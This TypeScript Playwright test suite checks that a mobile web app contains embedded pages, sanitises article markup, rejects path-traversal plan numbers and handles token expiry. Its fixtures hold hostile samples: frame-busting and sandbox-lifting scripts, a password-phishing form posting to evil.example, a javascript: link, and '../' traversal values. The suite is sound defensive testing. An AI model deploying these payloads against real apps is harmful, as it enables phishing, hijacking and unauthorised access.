// What comes from outside stays in its place: a page in the embedded web view
// cannot navigate the app, an article's markup cannot act or cover the screen
// and its links open in the web view, a plan number cannot point a request at
// another path, and a storm of refused requests ends the session once.
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { Page, Request } from 'playwright-core';
import { openPhone, screenshot, startPlatform, storeSignIn, topPage, type Phone, type Platform } from './support';

const WEBVIEW = 'pages/webview/index';

let platform: Platform;
let phone: Phone;
/** Another origin: 127.0.0.1 on a port of its own. */
let outside: { server: Server; url: string; asked: string[] };

/** The page a push or an article link opens: it tries every way out of its frame. */
function outsidePage(appUrl: string): string {
  // The text of #script reports two things: that scripts run, and, by the added half, that setting
  // top.location threw. The form names no method and so sends a GET, which ends at /submitted?q=1.
  return `<!doctype html><html lang="zh-CN"><head><meta charset="utf-8"><title>活动</title>
<meta name="viewport" content="width=device-width"></head>
<body style="font: 16px sans-serif; padding: 16px">
<h1>合作活动</h1>
<p id="script">脚本未运行</p>
<p><a id="top" href="${appUrl}/#/pages/user/index" target="_top">在顶层打开</a></p>
<p><a id="new" href="/popup" target="_blank">在新窗口打开</a></p>
<form action="/submitted"><input name="q" value="1" aria-label="q"><button>提交</button></form>
<script>
  document.getElementById('script').textContent = '脚本已运行';
  try { top.location = '/hijacked-by-script'; } catch (error) { document.getElementById('script').textContent += '，顶层跳转被拦下'; }
</script>
</body></html>`;
}

async function startOutside(appUrl: string): Promise<typeof outside> {
  // The same array is returned to the caller and goes on filling while the server runs, so a later
  // look at it sees requests made since.
  const asked: string[] = [];
  const server = createServer((request, response) => {
    asked.push(request.url ?? '');
    response.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' });
    // Every path but "/" answers with its own address as text, which lets a test read inside the
    // frame where a form or link has led.
    response.end(request.url === '/' ? outsidePage(appUrl) : `<p>${request.url}</p>`);
  });
  // Port 0 lets the system choose a free one. The port can be read only once the server is
  // listening, hence the wait before address().
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  return { server, url: `http://127.0.0.1:${(server.address() as AddressInfo).port}`, asked };
}

/** Starts the app afresh at a page's address. */
async function openAt(page: Page, address: string): Promise<void> {
  // Leaves the app first: going from one hash address to another would keep the running app and
  // its state instead of starting it again.
  await page.goto('about:blank');
  await page.goto(`${platform.url}/#/${address}`);
}

/**
 * The address is encoded so that its own "?", "&" or "#" stays part of "open" and does not start a
 * new parameter or cut the query off.
 */
const webviewAddress = (open: string, title = '') => `${WEBVIEW}?open=${encodeURIComponent(open)}&title=${encodeURIComponent(title)}`;
/**
 * The page stack can hold more than one web view, so the visible one is taken.
 */
const frameOf = (page: Page) => page.frameLocator(`.page-frame[data-page="${WEBVIEW}"]:visible iframe`);

/** The app still shows the web view, at its own address, after whatever the frame tried. */
async function expectAppStays(page: Page): Promise<void> {
  // A pause on purpose: what is tried is that nothing moves the app away within it.
  await page.waitForTimeout(600);
  expect(page.url().startsWith(`${platform.url}/`)).toBe(true);
  // Needed beside the origin check: a jump to /hijacked-by-script on the app's own server would
  // keep the origin but lose this path.
  expect(page.url()).toContain(WEBVIEW);
  await expect(topPage(page, WEBVIEW).isVisible()).resolves.toBe(true);
  expect(outside.asked).not.toContain('/hijacked-by-script');
}

beforeAll(async () => {
  platform = await startPlatform();
  // Started second because the app's address is written into the outside page, for the link that
  // aims at the top window.
  outside = await startOutside(platform.url);
  // The service worker would answer the app's own pages past page.route.
  phone = await openPhone({ serviceWorkers: 'block' });
  await storeSignIn(phone, platform);
});

afterAll(async () => {
  // The browser goes first: close() of a server waits for open connections, and the phone may
  // still hold some.
  await phone.close();
  await new Promise((resolve) => outside.server.close(resolve));
  await platform.close();
});

describe('embedded web page', () => {
  it('runs its scripts, submits its forms and opens windows, but cannot navigate the app', async () => {
    const { page, context } = phone;
    await openAt(page, webviewAddress(`${outside.url}/`, '合作活动'));
    const frame = frameOf(page);
    // An exact comparison, so it covers both halves: the script ran, and its attempt on the top
    // window was refused.
    await expect(frame.locator('#script').textContent()).resolves.toBe('脚本已运行，顶层跳转被拦下');
    await screenshot(page, 'webview-outside-page');

    await frame.locator('#top').click();
    await expectAppStays(page);

    // Listening starts before the tap, or the new window could open unnoticed.
    const popup = context.waitForEvent('page');
    await frame.locator('#new').click();
    const opened = await popup;
    await opened.waitForLoadState();
    expect(opened.url()).toBe(`${outside.url}/popup`);
    await opened.close();

    // Comes last in this test, since the answer to the form replaces the page that holds the
    // links.
    await frame.getByRole('button', { name: '提交' }).click();
    await frame.getByText('/submitted?q=1').waitFor();
    await expectAppStays(page);
  });

  it("a page of the app's own origin cannot lift its sandbox or reach the app", async () => {
    const { page } = phone;
    const own = `${platform.url}/e2e-own-origin.html`;
    await page.route(own, (route) =>
      route.fulfill({
        contentType: 'text/html; charset=utf-8',
        body: `<p id="out">?</p><script>
          const out = document.getElementById('out');
          try { parent.document.querySelector('iframe').removeAttribute('sandbox'); out.textContent = '够到了应用'; }
          catch (error) { out.textContent = '够不到应用'; }
          try { top.location = '/hijacked-by-script'; } catch (error) {}
        </script>`,
      }),
    );
    try {
      await openAt(page, webviewAddress(own));
      await expect(frameOf(page).locator('#out').textContent()).resolves.toBe('够不到应用');
      await expectAppStays(page);
      await expect(topPage(page, WEBVIEW).locator('iframe').getAttribute('sandbox')).resolves.toBe(
        'allow-scripts allow-forms allow-popups allow-popups-to-escape-sandbox',
      );
    } finally {
      await page.unroute(own);
    }
  });
});

describe('article markup', () => {
  const DOCUMENTS = '**/bk/document/front-list/**';

  it('stays in its box, keeps no controls, and its link opens in the web view', async () => {
    const { page } = phone;
    const link = `${outside.url}/`;
    const article =
      '<p style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:99999;transform:scale(3);background-color:#fde2e2;color:#b42318;font-weight:bold">一段想盖住整个屏幕的通知</p>' +
      '<form action="https://evil.example/steal"><input name="pwd" placeholder="请输入登录密码"><button>确认领取</button></form>' +
      `<p>了解<a href="${link}" target="_top">合作活动详情</a>，或者<a href="javascript:alert(1)">运行脚本</a>。</p>` +
      '<style>.page-frame{display:none}</style><iframe src="https://evil.example/"></iframe><textarea>留言</textarea>';
    // Fetches the real answer and swaps the content of its first article, so the title and the
    // other entries stay as the server sent them.
    await page.route(DOCUMENTS, async (route) => {
      const response = await route.fetch();
      const answer = (await response.json()) as { Data: Array<{ Title: string; Content: string }> };
      answer.Data[0].Content = article;
      await route.fulfill({ response, json: answer });
    });
    try {
      await openAt(page, 'pages/index/index');
      await topPage(page, 'pages/index/index').getByRole('button', { name: '全部' }).click();
      await topPage(page, 'pages/index/help/index').locator('.knowledge-list__row').first().click();
      const detail = topPage(page, 'pages/index/help/detail');
      const content = detail.locator('.help-detail__content');
      await content.getByText('合作活动详情').waitFor();

      // Measured inside the page, where computed styles and rectangles exist; plain values come
      // back, as elements cannot cross over to the test.
      const drawn = await content.evaluate((box) => {
        const notice = box.querySelector('p') as HTMLElement;
        const style = getComputedStyle(notice);
        const inside = box.getBoundingClientRect();
        const rect = notice.getBoundingClientRect();
        return {
          controls: box.querySelectorAll('form, input, button, select, textarea, iframe, object, embed, script, style').length,
          position: style.position,
          transform: style.transform,
          weight: style.fontWeight,
          withinBox: rect.left >= inside.left && rect.right <= inside.right && rect.top >= inside.top && rect.bottom <= inside.bottom,
          links: [...box.querySelectorAll('a')].map((a) => [a.getAttribute('href'), a.getAttribute('target')]),
          text: box.textContent,
        };
      });
      // The harmless part of the styling survives: bold is computed as weight 700, while the fixed
      // position and the scaling are gone. The web link keeps its address but loses its target,
      // and the javascript: link loses both, hence the two nulls.
      expect(drawn).toEqual({
        controls: 0,
        position: 'static',
        transform: 'none',
        weight: '700',
        withinBox: true,
        links: [
          [link, null],
          [null, null],
        ],
        text: expect.stringContaining('一段想盖住整个屏幕的通知'),
      });
      // The labels of the removed button and text area must be gone too; dropping just the tags
      // would leave their words in the article.
      expect(drawn.text).not.toMatch(/确认领取|留言/);
      await expect(detail.locator('.help-detail__title').isVisible()).resolves.toBe(true);
      await screenshot(page, 'article-contained');

      // Without an address the tap has nowhere to lead, so the article has to be showing still
      // after a short wait.
      await content.getByText('运行脚本').click();
      // A pause on purpose: the script must not close the article within it.
      await page.waitForTimeout(300);
      await expect(detail.isVisible()).resolves.toBe(true);

      await content.getByText('合作活动详情').click();
      const frame = topPage(page, WEBVIEW).locator('iframe');
      // The tap is turned into a push of the web view: the link's address becomes the frame's
      // source, and the link's text becomes the title in the bar.
      await expect(frame.getAttribute('src')).resolves.toBe(link);
      await expect(topPage(page, WEBVIEW).locator('.header-title__text').textContent()).resolves.toBe('合作活动详情');
      await expect(frameOf(page).locator('#script').textContent()).resolves.toBe('脚本已运行，顶层跳转被拦下');
      await expectAppStays(page);
      await screenshot(page, 'article-link-in-webview');
    } finally {
      await page.unroute(DOCUMENTS);
    }
  });
});

describe('path parameters', () => {
  /** The API requests the page sends while `run` goes on, as paths with their queries. */
  async function apiRequestsDuring(page: Page, run: () => Promise<void>): Promise<string[]> {
    const seen: string[] = [];
    const listen = (request: Request) => {
      const url = new URL(request.url());
      // The address is read as the browser sent it, with dot segments already resolved:
      // "/bk/goods/self/../../partner-bank/self" would be recorded as "/bk/partner-bank/self".
      // That is why the test also looks for the path it would end up at.
      if (url.pathname.startsWith('/bk/')) seen.push(`${url.pathname}${url.search}`);
    };
    // Attached before run() starts, so the page's first requests are seen, and removed even when
    // run() throws.
    page.on('request', listen);
    try {
      await run();
    } finally {
      page.off('request', listen);
    }
    return seen;
  }

  it.each(['../../partner-bank/self', '..\\..\\partner-bank\\self', '..'])(
    'a plan number %j sends no request of the plan, nor to any other path',
    async (sn) => {
      const { page } = phone;
      const sent = await apiRequestsDuring(page, async () => {
        await openAt(page, `pages/goods/detail?sn=${encodeURIComponent(sn)}`);
        // The toast shows that the page has dealt with the number; the extra 300 ms then leave
        // room for a request sent late.
        await page.locator('.van-toast__text', { hasText: '请求失败' }).first().waitFor();
        // A pause on purpose: room for a request that must not be sent.
        await page.waitForTimeout(300);
      });
      expect(sent.filter((path) => path.startsWith('/bk/goods/self/') || path.includes('partner-bank'))).toEqual([]);
      await expect(topPage(page, 'pages/goods/detail').isVisible()).resolves.toBe(true);
    },
  );

  it('a plan number that needs encoding travels encoded, and the server takes the signed request', async () => {
    const { page } = phone;
    const sn = (platform.db.prepare('SELECT Sn FROM goods ORDER BY Sn LIMIT 1').get() as { Sn: string }).Sn;
    // Space, "号", "?" and "#" each need encoding in a path. Left raw, the "?" would start a query
    // and the "#" would cut off the rest.
    const odd = `${sn} 号?#`;
    // Set up before the page opens so the answer cannot be missed. Addresses with "/list/" also
    // contain the first part and are left out.
    const answered = page.waitForResponse((response) => response.url().includes('/bk/goods/self/') && !response.url().includes('/list/'));
    await openAt(page, `pages/goods/detail?sn=${encodeURIComponent(odd)}`);
    const response = await answered;
    const url = new URL(response.url());
    // pathname keeps the percent signs, so this also rules out encoding twice, which would show as
    // "%25".
    expect(url.pathname).toBe(`/bk/goods/self/${encodeURIComponent(odd)}`);
    // The signature and token were accepted: the plan was looked up and not found.
    expect(response.status()).toBe(404);
    await expect(response.json()).resolves.toEqual({ Msg: '套餐不存在或已下架' });

    // The same number without the odd ending opens normally, so the 404 above came from the ending
    // and not from the plan.
    await openAt(page, `pages/goods/detail?sn=${encodeURIComponent(sn)}`);
    await topPage(page, 'pages/goods/detail').locator('.goods-detail__heading').waitFor();
  });
});

describe('session expiry under load', () => {
  const REFRESH = '**/open/login/refresh';

  it('every request refused for its token, the answers spread out: one refresh, each request repeated, no dialog', async () => {
    const { page } = phone;
    let stale: string | undefined;
    let refused = 0;
    let refreshes = 0;
    // The server's answers come in over half a second; most arrive after the refresh has answered.
    await page.route('**/bk/**', async (route) => {
      const token = route.request().headers().token;
      stale ??= token;
      if (token !== stale) return route.continue();
      const wait = (refused++ % 4) * 150;
      await new Promise((resolve) => setTimeout(resolve, wait));
      return route.fulfill({ status: 401, json: { Msg: 'token expired' } });
    });
    await page.route(REFRESH, (route) => {
      refreshes += 1;
      return route.continue();
    });
    try {
      await openAt(page, 'pages/index/index');
      const home = topPage(page, 'pages/index/index');
      await home.locator('.knowledge-list__row').first().waitFor();
      // The home tab's figures and knowledge go out first; the launch tasks follow its first draw.
      await expect.poll(() => refused).toBeGreaterThanOrEqual(2);
      // A pause on purpose: room for a second refresh that must not come.
      await page.waitForTimeout(800);
      expect(refreshes).toBe(1);
      await expect(page.getByRole('dialog').filter({ hasText: '登录已过期' }).count()).resolves.toBe(0);
      await expect(home.getByText('加载失败，点击重试').count()).resolves.toBe(0);
    } finally {
      await page.unrouteAll();
    }
  });

  it('every request refused at once and the refresh refused: one refresh, one dialog, then the login page', async () => {
    const { page } = phone;
    let refreshes = 0;
    await page.route('**/bk/**', (route) => route.fulfill({ status: 401, json: { Msg: 'token expired' } }));
    await page.route(REFRESH, (route) => {
      refreshes += 1;
      return route.fulfill({ status: 400, json: { Msg: 'RefreshToken已失效' } });
    });
    try {
      const sent = await (async () => {
        let count = 0;
        const listen = (request: Request) => {
          if (new URL(request.url()).pathname.startsWith('/bk/')) count += 1;
        };
        page.on('request', listen);
        await openAt(page, 'pages/index/index');
        const dialog = page.getByRole('dialog').filter({ hasText: '登录已过期' });
        await dialog.waitFor();
        // A pause on purpose: room for a second refresh or dialog that must not come.
        await page.waitForTimeout(800);
        page.off('request', listen);
        return count;
      })();
      // The home tab asks for several things at once (its figures and knowledge first; the launch tasks follow its first draw).
      expect(sent).toBeGreaterThanOrEqual(2);
      expect(refreshes).toBe(1);
      await expect(page.locator('.van-dialog:visible').count()).resolves.toBe(1);
      await screenshot(page, 'session-expired');
      await page.locator('.van-dialog:visible').getByRole('button').click();
      await topPage(page, 'pages/login/index').waitFor();
    } finally {
      await page.unrouteAll();
    }
  });
});
